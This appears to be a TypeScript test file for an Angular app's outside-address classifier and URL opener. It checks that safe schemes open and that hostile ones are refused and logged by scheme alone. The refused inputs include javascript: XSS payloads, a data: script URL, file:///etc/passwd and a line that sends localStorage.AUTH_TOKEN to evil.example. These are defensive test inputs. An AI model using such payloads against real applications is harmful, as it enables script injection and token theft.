/*
 * Pins which addresses may leave the app and what becomes of the others. The first block runs the
 * classifier alone over a table. The second drives the `open` method inherited from
 * `ExternalUrlOpener` through a subclass that records launches, next to a logger that collects
 * error reports.
 */
import { TestBed } from '@angular/core/testing';
import { LoggerService } from '../analytics/logger.service';
import { ExternalOpenOptions, ExternalUrlOpener } from './external-url-opener';
import { OutsideAddressKind, outsideAddressKind } from './outside-address';

describe('outsideAddressKind', () => {
  it.each<[unknown, OutsideAddressKind | undefined]>([
    ['https://partner.example/page', 'web'],
    ['HTTPS://PARTNER.EXAMPLE', 'web'],
    ['http://localhost:4300/demo-sites/x', 'web'],
    ['//reports.example.ca/a.pdf', 'web'],
    ['https://reports.example.ca/PreForm/PDF/Travel Letter/x.pdf', 'web'],
    ['tel:18005550100', 'phone'],
    ['mailto:help@example.ca', 'mail'],
    ['itms-apps://apps.apple.com/app/id1', 'store'],
    ['javascript:alert(1)', undefined],
    [' javascript:alert(1)', undefined],
    ['java\nscript:alert(1)', undefined],
    ['JavaScript://%0aalert(1)', undefined],
    ['data:text/html;base64,PHNjcmlwdD4=', undefined],
    ['file:///etc/passwd', undefined],
    ['intent://scan/#Intent;end', undefined],
    ['market://details?id=x', undefined],
    ['kv-mobile:back', undefined],
    ['https:', undefined],
    ['//', undefined],
    ['/relative/path', undefined],
    ['relative', undefined],
    ['', undefined],
    [null, undefined],
    [42, undefined],
  ])('%j is %s', (address, kind) => {
    expect(outsideAddressKind(address)).toBe(kind);
  });
});

describe('ExternalUrlOpener', () => {
  class RecordingOpener extends ExternalUrlOpener {
    readonly launched: Array<[string, OutsideAddressKind, ExternalOpenOptions | undefined]> = [];
    /**
     * Replaces the final step alone, so the check and the reporting in `open` run for real.
     */
    protected async launch(url: string, kind: OutsideAddressKind, options?: ExternalOpenOptions): Promise<void> {
      this.launched.push([url, kind, options]);
    }
  }

  // The returned `reports` is the very array the logger pushes into, so it fills up as the test
  // goes on.
  function create() {
    const reports: string[] = [];
    TestBed.configureTestingModule({
      providers: [RecordingOpener, { provide: LoggerService, useValue: { sendErrorToServer: (text: string) => reports.push(text) } }],
    });
    return { opener: TestBed.inject(RecordingOpener), reports };
  }

  it('opens web, phone, mail and store addresses as given', async () => {
    const { opener, reports } = create();
    expect(await opener.open('https://www.kestova.ca/x?a=1', { targetApp: 'com.android.vending' })).toBe(true);
    expect(await opener.open('tel:18005550100')).toBe(true);
    expect(await opener.open('itms-apps://apps.apple.com/app/id1')).toBe(true);
    // Addresses must arrive unchanged, with the kind taken from their scheme; a call without
    // options passes undefined.
    expect(opener.launched).toEqual([
      ['https://www.kestova.ca/x?a=1', 'web', { targetApp: 'com.android.vending' }],
      ['tel:18005550100', 'phone', undefined],
      ['itms-apps://apps.apple.com/app/id1', 'store', undefined],
    ]);
    expect(reports).toEqual([]);
  });

  it('opens nothing else and reports it by its scheme alone', async () => {
    const { opener, reports } = create();
    expect(await opener.open('javascript:fetch("//evil.example?t="+localStorage.AUTH_TOKEN)')).toBe(false);
    expect(await opener.open('file:///data/user/0/ca.kestova.mobile/secret')).toBe(false);
    expect(await opener.open('/dashboard')).toBe(false);
    expect(opener.launched).toEqual([]);
    // Each text names the scheme at most, so the token expression and the file path in the refused
    // addresses stay out of the report.
    expect(reports).toEqual([
      'An outside address was refused: the scheme "javascript"',
      'An outside address was refused: the scheme "file"',
      'An outside address was refused: no scheme',
    ]);
  });
});
